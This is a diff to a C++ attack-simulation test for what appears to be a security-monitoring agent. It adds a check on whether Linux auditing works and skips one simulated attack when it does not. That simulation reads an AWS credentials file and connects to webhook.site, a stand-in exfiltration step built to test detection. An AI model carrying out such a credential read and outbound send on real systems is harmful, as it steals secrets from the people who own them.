@@ -85,6 +85,20 @@ std::vector<std::string> audit_rules() {
   return read_lines(scratch.path() / "rules");
 }
 
+// Why audited reads cannot be seen here, or nothing when they can: the
+// kernel must audit and a daemon must write the log.
+std::optional<std::string> audit_unusable() {
+  testing::TempDir scratch;
+  Child status({"auditctl", "-s"}, scratch.path() / "out", scratch.path() / "err");
+  if (status.wait_exit(std::chrono::seconds(10)) != 0) {
+    return "the kernel's audit interface does not answer: " + read_file(scratch.path() / "err");
+  }
+  const std::string out = read_file(scratch.path() / "out");
+  if (out.find("enabled 0") != std::string::npos) return "kernel auditing is disabled";
+  if (out.find("\npid 0\n") != std::string::npos) return "no audit daemon is running";
+  return std::nullopt;
+}
+
 // Deletes, when it goes, the audit rules that appeared while it lived: the
 // agents started here install theirs and are killed without removing them.
 class AuditRulesGuard {
@@ -662,7 +676,9 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
   // credential_read_c2_egress: a write into the watched .ssh (its writer is
   // unknown: root pid 0), then an audited read of the AWS credentials, then a
   // connection to an address the resolver gave for webhook.site.
-  {
+  if (std::optional<std::string> why = audit_unusable()) {
+    std::cout << "credential_read_c2_egress not checked: " << *why << "\n";
+  } else {
     std::ofstream(home / ".ssh" / "known_hosts") << "example\n";
     Attack attack({kPython, script, "talk", std::to_string(resolver_->port()), "webhook.site",
                    "443", "--read", (home / ".aws" / "credentials").string()},
